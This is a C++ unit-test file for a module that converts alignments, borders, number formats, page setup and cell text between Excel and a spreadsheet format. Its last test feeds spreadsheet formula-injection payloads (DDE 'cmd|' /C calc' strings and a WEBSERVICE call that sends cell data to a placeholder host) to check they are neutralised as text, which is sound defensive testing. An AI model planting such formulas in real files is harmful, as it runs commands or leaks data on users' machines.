// How Excel's values become the sheet's and back, as tables.
#include <gtest/gtest.h>

#include "sheet/ExcelMaps.h"

using namespace excelmap;

// Pins the conversions between Excel's numbers and texts and the sheet's own by feeding fixed
// inputs to the excelmap functions and comparing the results. Each test walks at least one local
// table whose rows pair an input with what must come out, so a new case is usually one more row.
// The input streamed after a check names the row that failed. Borders make the round trip: what
// was read from Excel's values is handed straight to the function that writes them back. The tests
// share no state and can run in any order.
TEST(ExcelMaps, AlignmentsBothWays)
{
    // A left-aligned cell stays left; the general alignment is left as well.
    const struct {
        long excel;
        // The sheet's codes are 0 left, 1 centre and 2 right here, but 0 top, 4 centre and 8
        // bottom in the vertical table. Both tables hold -4130, which becomes 2 in one and 0 in
        // the other, so a single map cannot serve both directions.
        int hichi;
    } horizontal[] = {{kGeneral, 0}, {kLeft, 0}, {kCenter, 1}, {kRight, 2}, {-4130, 2}, {0x10000 + kGeneral, 0}};
    for (const auto& c : horizontal) EXPECT_EQ(HichiFromExcel(c.excel), c.hichi) << c.excel;
    const struct {
        long excel;
        int vichi;
    } vertical[] = {{kBottom, 8}, {kCenter, 4}, {kTop, 0}, {-4130, 0}};
    for (const auto& c : vertical) EXPECT_EQ(VichiFromExcel(c.excel), c.vichi) << c.excel;
    EXPECT_EQ(HAlignToExcel(0), kLeft);
    EXPECT_EQ(HAlignToExcel(1), kCenter);
    EXPECT_EQ(HAlignToExcel(2), kRight);
    EXPECT_EQ(HAlignToExcel(3), 0) << "no Excel value: nothing is written";
    EXPECT_EQ(VAlignToExcel(0), kTop);
    EXPECT_EQ(VAlignToExcel(4), kCenter);
    EXPECT_EQ(VAlignToExcel(8), kBottom);
    // 2 is a code of the horizontal set only, so the vertical map has no Excel value for it and
    // gives 0 again.
    EXPECT_EQ(VAlignToExcel(2), 0);
}

TEST(ExcelMaps, BordersReadAndWrittenBack)
{
    // Hairline and thin both get pen width 1, so only the pattern tells them apart on the way
    // back. The kNone row has the pen and pattern of a thin solid line, and only its sen of "0"
    // keeps it from being written as one.
    const struct {
        long lineStyle, weight;
        const char* sen;
        const char* pattern;
        int penStyle, penWidth;
        long backStyle, backWeight;  // written back
    } cases[] = {
        {kNone, kThin, "0", "実線", 0, 1, kNone, kThin},
        {kContinuous, kThin, "1", "実線", 0, 1, kContinuous, kThin},
        {kContinuous, kMedium, "1", "実線", 0, 2, kContinuous, kMedium},
        {kContinuous, kThick, "1", "実線", 0, 3, kContinuous, kThick},
        {kContinuous, kHairline, "1", "点線1", 7, 1, kContinuous, kHairline},
        {kDash, kMedium, "1", "点線3", 7, 2, kDash, kMedium},
        {kDashDot, kThin, "1", "破線1", 7, 1, kDashDot, kThin},
        {-4118, kThin, "1", "実線", 0, 1, kContinuous, kThin},  // a dot line Excel has and the sheet has not
    };
    for (const auto& c : cases) {
        // Excel keeps red in the lowest byte, so 0x0000FF is pure red and has to come out as
        // "255,0,0".
        Edge e = EdgeFromExcel(c.lineStyle, c.weight, 0x0000FF);
        EXPECT_EQ(e.sen, c.sen) << c.lineStyle << "/" << c.weight;
        EXPECT_EQ(e.pattern, c.pattern) << c.lineStyle << "/" << c.weight;
        EXPECT_EQ(e.penStyle, c.penStyle) << c.lineStyle << "/" << c.weight;
        EXPECT_EQ(e.penWidth, c.penWidth) << c.lineStyle << "/" << c.weight;
        EXPECT_EQ(e.pencr, "255,0,0");
        Border b = BorderToExcel(e.sen, e.penWidth, e.pattern);
        EXPECT_EQ(b.lineStyle, c.backStyle) << c.lineStyle << "/" << c.weight;
        // A border without a line has no weight worth comparing; the kThin written back in the
        // first row is a filler.
        if (c.lineStyle != kNone) {
            EXPECT_EQ(b.weight, c.backWeight) << c.lineStyle << "/" << c.weight;
        }
    }
    EXPECT_EQ(Edge{}.pencr, "0,0,0");
    // 0x99 is 153, 0x66 is 102 and 0x33 is 51, read from the low byte upwards.
    EXPECT_EQ(ColourText(double(0x00336699)), "153,102,51") << "red in the low byte";
    EXPECT_EQ(ColourText(1e300), "0,0,0") << "no colour from a number past 32 bits";
}

TEST(ExcelMaps, DecimalsFromFormatAndValue)
{
    // kanma does not follow the thousands comma: "\#,##0" has one and expects "0", while
    // "0.0_);(0.0)" has none and expects "1". That format also gives 1 place, not 2, so its two
    // sections are not added up. For a formula in the general format the value decides: 2.25 gives
    // 2 places, 3.5 gives 1.
    const struct {
        const char* format;
        bool formula;
        double value;
        const char *yen, *kanma;
        int places;
    } cases[] = {
        {"G/標準", false, 0, "0", "0", 0},
        {"#,##0.00", false, 0, "0", "1", 2},
        {"0", false, 0, "0", "0", 0},
        {"0.0_);(0.0)", false, 0, "0", "1", 1},
        {"\\#,##0", false, 0, "1", "0", 0},
        {"G/標準", true, 2.25, "0", "1", 2},
        {"G/標準", true, 3.5, "0", "1", 1},
        {"G/標準", true, 2, "0", "1", 0},
        {"G/標準", true, 0, "0", "0", 0},
        {"G/標準", true, 1e300, "0", "1", 0},  // a value of 301 digits has no place after the point
        // ソ is 83 5C: its trail byte is no yen sign.
        {"0.0\"ソ\"", false, 0, "0", "1", 1},
    };
    for (const auto& c : cases) {
        Decimals d = DecimalsOf(c.format, c.formula, c.value);
        EXPECT_EQ(d.yen, c.yen) << c.format << " " << c.value;
        EXPECT_EQ(d.kanma, c.kanma) << c.format << " " << c.value;
        EXPECT_EQ(d.places, c.places) << c.format << " " << c.value;
    }
    EXPECT_GT(ValueText(1e300).size(), 300u) << "the whole text, not 256 bytes of it";
    // The format has more zeros after the point than the limit passed in, so the count stops at 8.
    EXPECT_EQ(FormatPlaces("0.000000000000", 8), 8);
}

TEST(ExcelMaps, PageSetupItemsAndSizes)
{
    // Margins come out in tenths of a millimetre: 50.4 points * 254 / 72 is 177.8, which rounds to
    // 178. 54 points give exactly 190.5, so that row fixes halves as rounding up.
    EXPECT_EQ(MarginFromPoints(50.4), 178);
    EXPECT_EQ(MarginFromPoints(54), 191);
    EXPECT_EQ(MarginFromPoints(36), 127);
    // Sizes 9 and 11 both give "A4", so the paper name cannot be turned back into the size it came
    // from.
    const struct {
        long size;
        const char* paper;
    } papers[] = {{8, "A3"}, {9, "A4"}, {13, "B5"}, {12, "B4"}, {11, "A4"}};
    for (const auto& p : papers) EXPECT_EQ(PaperFromExcel(p.size), p.paper) << p.size;
    EXPECT_EQ(OrientationFromExcel(1), "縦");
    EXPECT_EQ(OrientationFromExcel(2), "横");
    EXPECT_EQ(OrientationFromExcel(3), "");
    EXPECT_DOUBLE_EQ(ColumnWidthToExcel(100), 11.88);
    EXPECT_DOUBLE_EQ(RowHeightToExcel(20), 15);
    // At 96 dots per inch a point is 96 / 72 pixels, so 75 points are 100 pixels. The 15 points
    // below give 20 pixels, the reverse of the row height above.
    EXPECT_EQ(PixelsFromPoints(75, 96), 100);
    EXPECT_EQ(PixelsFromPoints(15, 96), 20);
}

TEST(ExcelMaps, TextsExcelWouldReadAsFormulasGoInAsText)
{
    // The leading apostrophe makes Excel take the rest as text. ZZ65536 passes as a reference
    // while AAA1 and A65537 do not, which marks the last column and row allowed. Function names
    // and references may be in lower case, but an unbalanced bracket turns the whole text into
    // plain text.
    const struct {
        const char* text;
        bool formula;
        const char* written;
    } cases[] = {
        {"=SUM(A1:A3)", true, "=SUM(A1:A3)"},
        {"=HYPERLINK(\"http://x\")", false, "'=HYPERLINK(\"http://x\")"},
        {"+1+2", false, "'+1+2"},
        {"@SUM(A1)", false, "'@SUM(A1)"},
        {"-A1", false, "'-A1"},
        {"-5", false, "-5"},
        {"-.5", false, "-.5"},
        {"abc", false, "abc"},
        {"", false, ""},
        // A minus goes in bare only before a plain number.
        {"-2+3+cmd|' /C calc'!A0", false, "'-2+3+cmd|' /C calc'!A0"},
        {"-1,234.5", false, "-1,234.5"},
        {"-5-5", false, "'-5-5"},
        {"-1e3", false, "'-1e3"},
        {"-", false, "'-"},
        // A cell the sheet flags as a formula goes in as one only in the sheet's language.
        {"=cmd|' /C calc'!A0", true, "'=cmd|' /C calc'!A0"},
        {"=WEBSERVICE(\"http://x/\"&A1)", true, "'=WEBSERVICE(\"http://x/\"&A1)"},
        {"=HYPERLINK(\"http://x\",\"y\")", true, "'=HYPERLINK(\"http://x\",\"y\")"},
        {"=A1&B1", true, "'=A1&B1"},
        {"=SUM(A1:A3", true, "'=SUM(A1:A3"},
        {"=A1)", true, "'=A1)"},
        {"=(A1,B1)", true, "'=(A1,B1)"},
        {"=AAA1", true, "'=AAA1"},
        {"=A65537", true, "'=A65537"},
        {"=SUM(A1:A3)+$B$2*(C3-1.5)/2", true, "=SUM(A1:A3)+$B$2*(C3-1.5)/2"},
        {"=max(a1,b2,3)-MIN(ZZ65536)", true, "=max(a1,b2,3)-MIN(ZZ65536)"},
        {"=-2*-3", true, "=-2*-3"},
        {"=AVERAGE(SUM(A1:B2),COUNT(C1:C9))", true, "=AVERAGE(SUM(A1:B2),COUNT(C1:C9))"},
    };
    for (const auto& c : cases) EXPECT_EQ(TextForExcel(c.text, c.formula), c.written) << c.text;
}
